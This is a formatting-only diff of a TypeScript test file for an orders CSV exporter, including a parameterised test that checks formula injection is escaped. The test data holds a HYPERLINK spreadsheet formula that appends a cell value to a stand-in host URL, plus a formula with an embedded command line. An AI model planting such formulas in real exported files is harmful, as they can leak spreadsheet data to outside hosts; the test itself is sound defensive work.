@@ -24,17 +24,33 @@ function cells(csv: string): string[][] {
 
 describe('ordersCsv', () => {
   it('writes a header and one line per order, in the given order, with the times as the list shows them', () => {
-    const csv = ordersCsv([order({}), order({ ReferenceNumber1: 'PO-2', OrderNumber: null, TotalDistance: null })]);
+    const csv = ordersCsv([
+      order({}),
+      order({ ReferenceNumber1: 'PO-2', OrderNumber: null, TotalDistance: null }),
+    ]);
     expect(cells(csv)).toEqual([
       CSV_COLUMNS,
-      ['PO-1', '1234567', 'En Route', 'Detroit, MI', expect.stringMatching(/^03\/04\/2026 \d\d:05$/), 'Toledo, OH', '', '59.5'],
+      [
+        'PO-1',
+        '1234567',
+        'En Route',
+        'Detroit, MI',
+        expect.stringMatching(/^03\/04\/2026 \d\d:05$/),
+        'Toledo, OH',
+        '',
+        '59.5',
+      ],
       ['PO-2', '', 'En Route', 'Detroit, MI', expect.any(String), 'Toledo, OH', '', ''],
     ]);
     expect(csv.split('\r\n')).toHaveLength(3);
   });
 
   it.each([
-    ['a formula', '=HYPERLINK("http://x.example/?"&A1,"Track")', `'=HYPERLINK("http://x.example/?"&A1,"Track")`],
+    [
+      'a formula',
+      '=HYPERLINK("http://x.example/?"&A1,"Track")',
+      `'=HYPERLINK("http://x.example/?"&A1,"Track")`,
+    ],
     ['a formula across lines', '=1+1\ncmd', `'=1+1\ncmd`],
     ['a plus', '+1-555', `'+1-555`],
     ['a minus', '-2+3', `'-2+3`],
